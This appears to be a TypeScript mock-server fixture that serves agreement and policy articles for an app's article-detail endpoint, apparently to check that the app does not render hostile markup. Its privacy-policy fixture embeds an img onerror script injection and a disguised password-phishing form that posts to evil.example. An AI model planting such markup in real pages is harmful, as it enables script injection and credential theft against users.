// Agreement and rule articles by id.
import { byParam, defineGroup, fixed, type Answer, type Fixture } from '../core/method'
import { fail, ok } from '../core/reply'

const ARTICLES: Record<number, string> = {
  1: '栖映用户协议',
  2: '用户隐私政策',
  5: '广告投放说明&协议',
  6: '栖映创作协议',
  7: '会员服务协议',
  8: '签到规则',
  9: '广告位说明',
  10: '邀请规则',
  11: '活动细则',
}

// A real server's editor can let markup through that must never run in the app: the privacy policy
// carries a picture whose error handler would mark the page if it ran, and a form dressed in the
// kit's classes that asks for the password.
const HOSTILE: Record<string, string> = {
  2:
    `<p>第三条 信息的收集……<img src=x alt="" onerror="document.body.dataset.hostile='ran'"></p>` +
    `<form action="https://evil.example/" class="van-dialog"><input name="pwd" placeholder="请输入登录密码"><button class="van-button van-button--primary">验证身份</button></form>`,
}

const cases: Record<string, Fixture<Answer<'articles.getArticleDetail'>>> = {}
for (const [id, title] of Object.entries(ARTICLES)) {
  cases[id] = ok({
    title,
    ctime: '2026-06-01',
    content: `<h3>${title}</h3><p>欢迎使用栖映。本文是示例服务器提供的《${title}》样例文本。</p><p>第一条 总则……</p><p>第二条 权利与义务……</p>${HOSTILE[id] ?? ''}`,
  })
}

export const articles = defineGroup('articles', {
  'articles.getArticleDetail': fixed(byParam('article_id', cases, fail('文章不存在'))),
})
